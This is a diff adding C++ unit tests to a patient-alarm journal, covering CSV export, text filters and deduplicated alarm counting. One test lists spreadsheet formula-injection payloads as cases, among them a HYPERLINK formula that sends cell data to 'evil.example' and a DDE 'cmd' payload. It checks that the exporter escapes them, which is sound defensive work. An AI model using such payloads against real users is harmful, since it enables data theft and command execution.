@@ -98,6 +98,33 @@ std::vector<QStringList> ReadCsv(const QByteArray &aBytes)
     return rows;
 }
 
+TEST(JournalCsv, CellsASpreadsheetWouldRunAsFormulasAreMadeInert)
+{
+    struct Case {
+        QString cell;
+        QString exported;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")", "'=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-30", "-30"},     // a plain negative number stays a number
+        {"-1.5", "-1.5"},
+        {"Dé=saturation", "Dé=saturation"},
+        {"", ""},
+    };
+    for (const Case &c : cases) {
+        TAlarmHistoryRow row;
+        row.Description = c.cell;
+        const auto rows = ReadCsv(HistoryCsv({row}).mid(3));
+        ASSERT_EQ(rows.size(), 2u);
+        EXPECT_EQ(rows[1][3], c.exported) << c.cell.toStdString();
+    }
+}
+
 TEST(JournalCsv, StartsWithAByteOrderMarkAndRoundTripsAwkwardText)
 {
     TAlarmHistoryRow row;
@@ -127,9 +154,10 @@ protected:
     void SetUp() override
     {
         TJournal journal(TJournalOptions{path});
-        auto alarm = [&](const QString &aGuid, const QString &aBed, const QString &aSeverity, int aMinute) {
+        auto alarm = [&](const QString &aGuid, const QString &aBed, const QString &aSeverity, int aMinute,
+                         const QString &aDescription = "Désaturation ") {
             TJournalEvent e = JournalEvent(TJournalKind::AlarmReceived, night.addSecs(aMinute * 60));
-            e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = "Désaturation " + aGuid;
+            e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = aDescription + aGuid;
             e.Parameter = "SpO2", e.Value = "85", e.Device = "mon";
             journal.Record(e);
         };
@@ -146,7 +174,7 @@ protected:
         alarm("g2", "BED 7", "low", 60 * 24);
         follow(TJournalKind::TakenInCharge, "g2", 60 * 24, 90, "7002 Ben", "");
         follow(TJournalKind::AlarmPushedOut, "g2", 60 * 24 + 3, 0, "", "");
-        alarm("g3", "BED 9", "high", 60 * 24 + 10);
+        alarm("g3", "BED 9", "high", 60 * 24 + 10, "Überwachung gestört, Désaturation ");
         TJournalEvent help = JournalEvent(TJournalKind::HelpRaised, night.addSecs(120));
         help.Bed = "BED 9", help.Detail = JournalHelpKind::HelpMe;
         journal.Record(help);
@@ -205,6 +233,7 @@ TEST_F(JournalQueriesTest, HistoryFilters)
         {"severity", [](auto &f) { f.Severity = "high"; }, {"g3", "g1"}},
         {"text, any case, accents", [](auto &f) { f.Text = "DÉSATURATION G2"; }, {"g2"}},
         {"text in the bed", [](auto &f) { f.Text = "bed 9"; }, {"g3"}},
+        {"text, case of any script", [](auto &f) { f.Text = "überwachung GESTÖRT"; }, {"g3"}},
         {"from", [&](auto &f) { f.From = nextDay; }, {"g3", "g2"}},
         {"to", [&](auto &f) { f.To = nextDay; }, {"g1"}},
         {"limit", [](auto &f) { f.Limit = 1; }, {"g3"}},
@@ -237,6 +266,71 @@ TEST_F(JournalQueriesTest, StatisticsCountByBedDayAndSeverity)
     EXPECT_EQ(stats.HelpMeCalls, 1);
     EXPECT_EQ(stats.CodeBlueCalls, 1);
     EXPECT_DOUBLE_EQ(stats.MinutesWithoutConnection, 10.0);
+}
+
+// A system alarm is shown, and journaled, by every tile; an alarm is listed
+// again after a reconnection or a restart. Each is one alarm, with its first
+// reception and its first taking in charge; each tile's rows stay.
+TEST(JournalOneAlarm, IsCountedOnceHoweverOftenItIsListed)
+{
+    QTemporaryDir dir;
+    const QString path = dir.filePath("j.sqlite");
+    const QDateTime t(QDate(2026, 3, 2), QTime(10, 0));
+    auto event = [&](TJournalKind aKind, const QString &aGuid, const QString &aBed, int aSecond) {
+        TJournalEvent e = JournalEvent(aKind, t.addSecs(aSecond));
+        e.Guid = aGuid, e.Bed = aBed, e.Severity = "technical", e.Description = "Système " + aGuid;
+        if (aKind == TJournalKind::TakenInCharge)
+            e.Actor = "7001 Anna";
+        return e;
+    };
+    {
+        TJournal journal(TJournalOptions{path});
+        for (const char *bed : {"BED 1", "BED 2", "BED 3"}) {
+            journal.Record(event(TJournalKind::AlarmReceived, "sys", bed, 0));
+            journal.Record(event(TJournalKind::AlarmPainted, "sys", bed, 0));
+        }
+        journal.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 10));
+        journal.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 40));
+        TJournalEvent relisted = event(TJournalKind::AlarmReceived, "again", "BED 4", 70); // after a reconnection
+        relisted.Detail = "repeat";
+        journal.Record(relisted);
+    }
+    {
+        TJournal restarted(TJournalOptions{path});
+        restarted.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 300));
+        restarted.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 310));
+    }
+    std::vector<TAlarmHistoryRow> history;
+    TJournalStatistics stats;
+    std::vector<TJournalRow> timeline;
+    TJournalVerification verified;
+    QString error;
+    ASSERT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) {
+        history = QueryAlarmHistory(db, {}, error);
+        stats = QueryJournalStatistics(db, {}, error);
+        timeline = QueryAlarmTimeline(db, "sys", error);
+        verified = VerifyJournal(db);
+    }, error));
+    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
+    ASSERT_EQ(history.size(), 2u);
+    EXPECT_EQ(history[0].Guid, "again");
+    EXPECT_EQ(history[0].Received, t.addSecs(10));
+    EXPECT_EQ(history[0].SecondsToInCharge(), 30);
+    EXPECT_EQ(history[1].Guid, "sys");
+    EXPECT_EQ(history[1].Bed, "BED 1");
+    int alarms = 0;
+    for (const TBedResponse &bed : stats.Beds)
+        alarms += bed.Alarms;
+    EXPECT_EQ(alarms, 2);
+    EXPECT_EQ(stats.MedianSecondsToInCharge, 30.0);
+    std::vector<std::pair<TJournalKind, QString>> kinds;
+    for (const TJournalRow &row : timeline)
+        kinds.emplace_back(row.Event.Kind, row.Event.Bed);
+    EXPECT_EQ(kinds, (std::vector<std::pair<TJournalKind, QString>>{
+                         {TJournalKind::AlarmReceived, "BED 1"}, {TJournalKind::AlarmPainted, "BED 1"},
+                         {TJournalKind::AlarmListedAgain, "BED 2"}, {TJournalKind::AlarmPainted, "BED 2"},
+                         {TJournalKind::AlarmListedAgain, "BED 3"}, {TJournalKind::AlarmPainted, "BED 3"}}));
+    EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
 }
 
 // The statistics read whole hours from the writer's summaries and the rest
